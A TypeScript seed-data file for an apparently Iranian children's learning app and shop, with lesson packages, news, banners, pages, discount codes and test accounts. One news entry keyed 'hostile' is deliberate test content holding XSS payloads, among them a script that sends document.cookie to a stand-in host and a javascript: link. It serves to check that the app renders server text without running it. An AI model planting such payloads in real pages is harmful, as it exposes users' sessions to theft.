/**
 * The catalogue, news, banners, pages and test accounts a fresh database starts with.
 * Pictures, videos, audio and PDF files named here live in server/media/ (scripts/make-media.sh).
 */

export type SeedItem = {
  title: string;
  /**
   * Lessons of one kind share an icon in this data, such as opt_lesson_video.png for each video,
   * so the picture shows the kind of lesson and does not identify it.
   */
  image: string;
  /**
   * Agrees with the extension of `file` throughout this data: video goes with .mp4, music with
   * .mp3 and pdf with .pdf. The two are separate strings that the compiler cannot compare, so
   * change them together.
   */
  kind: 'video' | 'music' | 'pdf';
  /**
   * A bare name without a folder, unlike a news attachment, which carries its folder. The part
   * before the first hyphen repeats the product's key, as in math1-lesson1.mp4 under math1.
   */
  file: string;
  /** Only buyers of the package may open a paid item. */
  paid: boolean;
};

/**
 * The picture is required even when there is a video, so a video entry always has a still to show.
 * The puzzle reuses its cover picture for that beside puzzle-preview.mp4.
 */
export type SeedGalleryEntry = { image: string; video?: string };

/**
 * One type serves both trees. By convention a digital product fills `items` and a shop product
 * fills `gallery`; the type itself would accept both or neither, so the compiler does not catch a
 * mix-up.
 */
export type SeedProduct = {
  /**
   * Banners point at products by this key, so it has to be unique across both trees, not just
   * within one category. Renaming a key means renaming each banner target that uses it.
   */
  key: string;
  title: string;
  image: string;
  /**
   * A whole number. A price of 0 goes together with `paid: false` here, as in the alphabet
   * package; the two fields are set separately, so keep them in step.
   */
  price: number;
  /**
   * Speaks for the product as a whole, while each item has a flag of its own. The math1 package is
   * paid at 150000, yet its first lesson and its worksheet are marked free, so two of its five
   * items are open without buying.
   */
  paid: boolean;
  content?: string;
  /**
   * In display order as written. The free item may stand anywhere: first in math1, second in
   * persian1 and last in science2, so nothing should take the first item to be the sample.
   */
  items?: SeedItem[];
  /**
   * Pictures beyond the main `image`. An empty array means the product has no more than its main
   * picture.
   */
  gallery?: SeedGalleryEntry[];
};

/**
 * A recursive tree node. In the data a node holds either `children` or `products`, not both, and a
 * branch may end at any depth.
 */
export type SeedCategory = {
  title: string;
  image: string;
  /**
   * An empty array is a valid value: the preschool stage is a top-level category with nothing
   * below it yet still appears in the tree.
   */
  children?: SeedCategory[];
  /**
   * An empty array marks a subject that exists without products, such as mathematics in the second
   * grade. It gives a fresh database an empty category to show.
   */
  products?: SeedProduct[];
};

export type SeedNews = {
  /**
   * What a "blog" banner puts in its `target`. It must be unique among the news entries.
   */
  key: string;
  title: string;
  image: string;
  /**
   * ISO 8601 text in UTC, which the final Z marks. With this one fixed form, comparing the strings
   * as text gives the same order as comparing the times.
   */
  createdAt: string;
  /**
   * An HTML fragment, joined from string pieces with no separator between them, so any space or
   * tag needed at a seam has to be inside one of the pieces.
   */
  content: string;
  /**
   * Media shown with the article, in this order, pictures and videos mixed. The list is
   * independent of `image`: summer and math-tips repeat their cover here, while painting has a
   * cover and an empty list.
   */
  files: { type: 'image' | 'video'; name: string }[];
  /**
   * A path with its folder, such as attachments/summer-schedule.pdf. Leave it out when the article
   * has no file to download.
   */
  attachment?: string;
};

/**
 * What a banner leads to depends on `bannerType`, and which other fields must be filled follows
 * from it. The type leaves both `target` and `description` optional, so a banner with neither
 * would still compile.
 */
export type SeedBanner = {
  title: string;
  image: string;
  /**
   * In this data both "product" and "productDigital" name a package from the digital tree (math1
   * and persian1), and "productPhysical" names one from the shop tree (puzzle).
   */
  bannerType: 'blog' | 'product' | 'productDigital' | 'productPhysical' | 'link';
  /** A news key for "blog", a product key for the product kinds. */
  target?: string;
  /**
   * For a "link" banner this holds the web address to open, since such a banner has no `target`.
   * The other kinds leave it out.
   */
  description?: string;
};

/**
 * Signing in with one of these numbers reaches the existing account instead of creating one, which
 * is how the tests get a user with a known balance and code.
 */
export type SeedUser = {
  /**
   * Text, because the leading zero belongs to the number and a numeric type would drop it. This is
   * the eleven-digit spelling that the profile gives back.
   */
  mobile: string;
  name: string;
  email: string | null;
  /**
   * The code other people enter at sign-up to name this user as their referrer. It has to differ
   * between users, or a referral could not be tied to one account.
   */
  identifierCode: string;
  /**
   * Kept apart from `profit`: a referral reward raises the profit and leaves this balance as it
   * was.
   */
  wallet: number;
  profit: number;
  addresses: {
    name: string;
    /**
     * Null stands for an address without a city, which the address form also allows.
     */
    province: string | null;
    address: string;
    /**
     * A number, unlike the mobile fields, so a code that starts with zero would lose that digit.
     * Ten-digit values can pass the signed 32-bit limit of 2147483647, so they need a wider
     * integer type.
     */
    postalcode: number;
    recipientMobile: string | null;
  }[];
};

/** Toman credited to the referrer's profit when a new user signs up with their code. */
export const referralReward = 10000;

/**
 * Three category levels here: school stage, grade, subject, with the packages under the subject.
 * The same subject title returns under several grades with the same picture, so a title is no
 * identifier; a category is known by its place in the tree.
 */
export const digitalTree: SeedCategory[] = [
  {
    title: 'ابتدایی',
    image: 'opt_elementary.png',
    children: [
      {
        title: 'پایه اول',
        image: 'opt_grade1.png',
        children: [
          {
            title: 'ریاضی',
            image: 'opt_math.png',
            products: [
              {
                key: 'math1',
                title: 'بسته آموزش ریاضی پایه اول',
                image: 'opt_pkg_math1.png',
                price: 150000,
                paid: true,
                content: 'شمارش، جمع و تفریق با انیمیشن، شعر و کاربرگ.',
                items: [
                  {
                    title: 'درس اول: شمارش تا ده',
                    image: 'opt_lesson_video.png',
                    kind: 'video',
                    file: 'math1-lesson1.mp4',
                    paid: false,
                  },
                  {
                    title: 'درس دوم: جمع های ساده',
                    image: 'opt_lesson_video.png',
                    kind: 'video',
                    file: 'math1-lesson2.mp4',
                    paid: true,
                  },
                  {
                    title: 'شعر شمارش',
                    image: 'opt_lesson_audio.png',
                    kind: 'music',
                    file: 'math1-counting.mp3',
                    paid: true,
                  },
                  {
                    title: 'کاربرگ درس اول',
                    image: 'opt_lesson_pdf.png',
                    kind: 'pdf',
                    file: 'math1-worksheet.pdf',
                    paid: false,
                  },
                  {
                    title: 'پاسخنامه کاربرگ',
                    image: 'opt_lesson_pdf.png',
                    kind: 'pdf',
                    file: 'math1-answers.pdf',
                    paid: true,
                  },
                ],
              },
            ],
          },
          {
            title: 'فارسی',
            image: 'opt_persian.png',
            products: [
              {
                key: 'persian1',
                title: 'بسته آموزش فارسی پایه اول',
                image: 'opt_pkg_persian1.png',
                price: 120000,
                paid: true,
                content: 'نشانه ها، شعر و کاربرگ فارسی اول دبستان.',
                items: [
                  {
                    title: 'درس اول: آب و بابا',
                    image: 'opt_lesson_video.png',
                    kind: 'video',
                    file: 'persian1-lesson1.mp4',
                    paid: true,
                  },
                  {
                    title: 'شعر باران',
                    image: 'opt_lesson_audio.png',
                    kind: 'music',
                    file: 'persian1-poem.mp3',
                    paid: false,
                  },
                  {
                    title: 'کاربرگ نشانه ها',
                    image: 'opt_lesson_pdf.png',
                    kind: 'pdf',
                    file: 'persian1-worksheet.pdf',
                    paid: true,
                  },
                ],
              },
              {
                key: 'alphabet',
                title: 'آشنایی با حروف الفبا',
                image: 'opt_pkg_alphabet.png',
                price: 0,
                paid: false,
                content: 'بسته رایگان برای آشنایی کودکان با حروف.',
                items: [
                  {
                    title: 'ویدیوی معرفی حروف',
                    image: 'opt_lesson_video.png',
                    kind: 'video',
                    file: 'alphabet-intro.mp4',
                    paid: false,
                  },
                  {
                    title: 'جدول حروف الفبا',
                    image: 'opt_lesson_pdf.png',
                    kind: 'pdf',
                    file: 'alphabet-letters.pdf',
                    paid: false,
                  },
                ],
              },
            ],
          },
        ],
      },
      {
        title: 'پایه دوم',
        image: 'opt_grade2.png',
        children: [
          {
            title: 'علوم',
            image: 'opt_science.png',
            products: [
              {
                key: 'science2',
                title: 'بسته آموزش علوم پایه دوم',
                image: 'opt_pkg_science2.png',
                price: 90000,
                paid: true,
                content: 'گیاهان، جانوران و آب در طبیعت.',
                items: [
                  {
                    title: 'درس اول: گیاهان',
                    image: 'opt_lesson_video.png',
                    kind: 'video',
                    file: 'science2-lesson1.mp4',
                    paid: true,
                  },
                  {
                    title: 'صدای جانوران',
                    image: 'opt_lesson_audio.png',
                    kind: 'music',
                    file: 'science2-sounds.mp3',
                    paid: true,
                  },
                  {
                    title: 'کاربرگ علوم',
                    image: 'opt_lesson_pdf.png',
                    kind: 'pdf',
                    file: 'science2-worksheet.pdf',
                    paid: false,
                  },
                ],
              },
            ],
          },
          { title: 'ریاضی', image: 'opt_math.png', products: [] },
        ],
      },
    ],
  },
  {
    title: 'متوسطه اول',
    image: 'opt_middle.png',
    children: [
      {
        title: 'پایه هفتم',
        image: 'opt_grade7.png',
        children: [
          { title: 'ریاضی', image: 'opt_math.png', products: [] },
          { title: 'علوم', image: 'opt_science.png', products: [] },
        ],
      },
    ],
  },
  { title: 'پیش دبستانی', image: 'opt_preschool.png', children: [] },
];

/**
 * Two category levels, with the products under the second. These products have a `gallery` and no
 * `items`, as there is nothing to play or download after buying them.
 */
export const shopTree: SeedCategory[] = [
  {
    title: 'کتاب و کتاب کار',
    image: 'opt_books.png',
    children: [
      {
        title: 'کتاب داستان',
        image: 'opt_story.png',
        products: [
          {
            key: 'storybook',
            title: 'کتاب قصه های شب برای کودکان',
            image: 'opt_story.png',
            price: 85000,
            paid: true,
            content:
              'مجموعه ای از ده قصه کوتاه و آموزنده با تصویرگری رنگی، مناسب کودکان پیش دبستانی و دبستانی. چاپ رنگی، ۹۶ صفحه، جلد سخت.',
            gallery: [{ image: 'opt_story_inside.png' }],
          },
        ],
      },
      {
        title: 'کتاب کار',
        image: 'opt_workbook.png',
        products: [
          {
            key: 'workbook',
            title: 'کتاب کار ریاضی پایه سوم',
            image: 'opt_workbook.png',
            price: 70000,
            paid: true,
            content: 'تمرین های درس به درس ریاضی پایه سوم همراه با پاسخنامه تشریحی.',
            gallery: [],
          },
        ],
      },
    ],
  },
  {
    title: 'سرگرمی آموزشی',
    image: 'opt_games.png',
    children: [
      {
        title: 'پازل',
        image: 'opt_puzzle.png',
        products: [
          {
            key: 'puzzle',
            title: 'پازل نقشه ایران',
            image: 'opt_puzzle.png',
            price: 120000,
            paid: true,
            content:
              'پازل ۱۰۰ تکه نقشه ایران با نام استان ها و مراکز آن ها. کمک به یادگیری جغرافی به شکلی سرگرم کننده. جنس مقوای فشرده، ابعاد ۵۰ در ۷۰ سانتی متر.',
            gallery: [
              { image: 'opt_puzzle_side.png' },
              { image: 'opt_puzzle.png', video: 'puzzle-preview.mp4' },
            ],
          },
        ],
      },
      {
        title: 'بازی فکری',
        image: 'opt_boardgame.png',
        products: [
          {
            key: 'boardgame',
            title: 'بازی فکری کلمه سازی',
            image: 'opt_boardgame.png',
            price: 95000,
            paid: true,
            content: 'بازی گروهی برای ساختن کلمه با کارت های حروف، برای دو تا شش نفر.',
            gallery: [],
          },
        ],
      },
    ],
  },
  {
    title: 'لوازم التحریر',
    image: 'opt_stationery.png',
    children: [
      {
        title: 'مداد رنگی',
        image: 'opt_pencils.png',
        products: [
          {
            key: 'pencils',
            title: 'جعبه مداد رنگی ۲۴ رنگ',
            image: 'opt_pencils.png',
            price: 65000,
            paid: true,
            content: 'مداد رنگی با مغز نرم و رنگ های روشن در جعبه فلزی.',
            gallery: [{ image: 'opt_pencils_box.png' }],
          },
        ],
      },
      {
        title: 'دفتر',
        image: 'opt_notebook.png',
        products: [
          {
            key: 'notebook',
            title: 'دفتر مشق ۱۰۰ برگ',
            image: 'opt_notebook.png',
            price: 25000,
            paid: true,
            content: 'دفتر مشق خط دار با جلد مقوایی.',
            gallery: [],
          },
        ],
      },
    ],
  },
];

/**
 * Written newest first. The account tests take the first entries of the served list for their
 * likes, so at least two articles are needed.
 */
export const news: SeedNews[] = [
  {
    key: 'summer',
    title: 'آغاز ثبت نام دوره های تابستانی بکتولین',
    image: 'opt_news_summer.png',
    createdAt: '2025-06-01T09:30:00Z',
    content:
      '<p>ثبت نام دوره های <strong>تابستانی</strong> ریاضی، فارسی و علوم آغاز شد.</p>' +
      '<p>برنامه کلاس ها در فایل پیوست آمده است. برای اطلاعات بیشتر <a href="https://www.bektolin.ir/summer">صفحه دوره ها</a> را ببینید.</p>' +
      '<img src="/images/opt_news_class.png" alt="کلاس تابستانی" />' +
      '<p>ظرفیت هر کلاس <b>محدود</b> است.</p>',
    files: [
      { type: 'image', name: 'opt_news_summer.png' },
      { type: 'video', name: 'summer-news.mp4' },
      { type: 'image', name: 'opt_news_class.png' },
    ],
    attachment: 'attachments/summer-schedule.pdf',
  },
  {
    key: 'math-tips',
    title: 'پنج راهکار برای یادگیری بهتر ریاضی',
    image: 'opt_news_math.png',
    createdAt: '2025-05-20T07:00:00Z',
    content:
      '<p>ریاضی با تمرین کوتاه و روزانه بهتر یاد گرفته می شود:</p>' +
      '<ul><li>هر روز ده دقیقه تمرین کنید.</li><li>از بازی و شمارش اشیا کمک بگیرید.</li>' +
      '<li>اشتباه ها را با هم مرور کنید.</li><li>مسئله ها را با زبان ساده بخوانید.</li><li>پیشرفت کودک را تشویق کنید.</li></ul>',
    files: [{ type: 'image', name: 'opt_news_math.png' }],
  },
  {
    key: 'painting',
    title: 'برگزاری مسابقه نقاشی دانش آموزی',
    image: 'opt_news_paint.png',
    createdAt: '2025-05-02T11:15:00Z',
    content:
      '<p>مسابقه نقاشی با موضوع <em>مدرسه من</em> برای دانش آموزان ابتدایی برگزار می شود.</p><p>به برگزیدگان جایزه اهدا خواهد شد.</p>',
    files: [],
  },
  {
    // Server text is data: the app must draw this without running or fetching any of it.
    key: 'hostile',
    title: 'نکته های ایمنی حساب کاربری',
    image: 'opt_news_math.png',
    createdAt: '2025-04-10T08:00:00Z',
    content:
      '<p onclick="alert(1)">رمز و کد ورود خود را به هیچ کس ندهید.</p>' +
      '<script>window.hostileRan = true; fetch("https://tracker.invalid/steal?c=" + document.cookie);</script>' +
      '<img src="missing-picture.png" onerror="alert(document.domain)" alt="تصویر" />' +
      '<iframe src="https://tracker.invalid/frame"></iframe>' +
      '<p>برای دیدن جزئیات <a href="javascript:alert(document.cookie)">اینجا بزنید</a>.</p>',
    files: [],
  },
];

/**
 * One banner for each `bannerType`, so that every kind can be tried on a fresh database. Each
 * `target` repeats a key from the news or from a tree; the compiler sees plain strings and will
 * not notice a key that no longer exists.
 */
export const banners: SeedBanner[] = [
  {
    title: 'ثبت نام دوره های تابستانی',
    image: 'opt_banner_news.png',
    bannerType: 'blog',
    target: 'summer',
  },
  {
    title: 'بسته آموزش ریاضی پایه اول',
    image: 'opt_banner_pkg.png',
    bannerType: 'product',
    target: 'math1',
  },
  {
    title: 'بسته آموزش فارسی پایه اول',
    image: 'opt_banner_digi.png',
    bannerType: 'productDigital',
    target: 'persian1',
  },
  {
    title: 'پازل نقشه ایران',
    image: 'opt_banner_shop.png',
    bannerType: 'productPhysical',
    target: 'puzzle',
  },
  {
    title: 'المپیاد ریاضی دانش آموزی',
    image: 'opt_banner_link.png',
    bannerType: 'link',
    description: 'https://www.bektolin.ir/olympiad',
  },
];

/**
 * Unlike a banner, an ad has just one behaviour, so its address has a required field of its own
 * instead of sharing `description`.
 */
export const ads: { title: string; image: string; link: string }[] = [
  { title: 'وب سایت بکتولین', image: 'opt_ad_app.png', link: 'https://www.bektolin.ir' },
  { title: 'اردوی علمی', image: 'opt_ad_camp.png', link: 'https://www.bektolin.ir/camp' },
  {
    title: 'المپیاد ریاضی',
    image: 'opt_ad_olympiad.png',
    link: 'https://www.bektolin.ir/olympiad',
  },
  {
    title: 'همکاری با معلمان',
    image: 'opt_ad_teacher.png',
    link: 'https://www.bektolin.ir/teachers',
  },
];

/** Page texts by kind; the "appLink" page comes from the server's settings instead. */
export const staticPages: {
  /**
   * Each kind appears once in the list below. The union leaves out "appLink", so adding that page
   * here would be a type error.
   */
  typeNameEn: 'contactUs' | 'aboutUs' | 'guide';
  title: string;
  content: string;
}[] = [
  {
    typeNameEn: 'contactUs',
    title: 'تماس با ما',
    content: '<p>پشتیبانی بکتولین هر روز از ساعت ۹ تا ۱۸ پاسخگوی شماست.</p>',
  },
  {
    typeNameEn: 'aboutUs',
    title: 'درباره ما',
    content:
      '<p><strong>بکتولین</strong> محتوای آموزشی دانش آموزان پیش دبستانی تا متوسطه را با انیمیشن، صوت و کاربرگ فراهم می کند.</p>' +
      '<p>فروشگاه بکتولین کتاب، بازی و لوازم آموزشی را با پست به سراسر کشور می فرستد.</p>',
  },
  {
    typeNameEn: 'guide',
    title: 'راهنما',
    content:
      '<p>برای خرید محتوای آموزشی:</p><ol><li>از صفحه اصلی «محتوای آموزشی آنلاین» را باز کنید.</li>' +
      '<li>پایه و درس را انتخاب کنید.</li><li>بسته را با پرداخت اینترنتی یا اعتبار کیف پول بخرید.</li></ol>' +
      '<p>برای شارژ کیف پول به <a href="https://www.bektolin.ir/wallet">راهنمای کیف پول</a> سر بزنید.</p>',
  },
];

/**
 * Each code belongs to one kind of goods: the cart and order requests carry a digital and a
 * physical code in separate fields. `percent` is a whole number, so 20 means twenty percent and
 * not 0.2. The codes are text although they look like numbers.
 */
export const discountCodes: { code: string; type: 'digital' | 'physical'; percent: number }[] = [
  { code: '1403', type: 'physical', percent: 10 },
  { code: '2040', type: 'digital', percent: 20 },
];

/**
 * The account tests rely on the details of the first two users: the first one's number and code
 * serve as already taken, and the second one's code BK1002 is the referral code whose reward is
 * checked. Change a number, code or order here together with those tests.
 */
export const users: SeedUser[] = [
  {
    mobile: '09120000001',
    name: 'سارا رضایی',
    email: 'sara@example.com',
    identifierCode: 'BK1001',
    wallet: 500000,
    profit: 0,
    addresses: [
      {
        name: 'منزل',
        province: 'تهران',
        address: 'تهران، خیابان آزادی، کوچه بهار، پلاک ۱۲',
        postalcode: 1234567890,
        recipientMobile: '09120000001',
      },
    ],
  },
  {
    mobile: '09120000002',
    name: 'علی محمدی',
    email: null,
    identifierCode: 'BK1002',
    wallet: 1000,
    profit: 0,
    addresses: [],
  },
  // Spends from the wallet in the browser tests, so the first user keeps a known balance.
  {
    mobile: '09120000003',
    name: 'مریم کریمی',
    email: null,
    identifierCode: 'BK1003',
    wallet: 500000,
    profit: 0,
    addresses: [],
  },
];
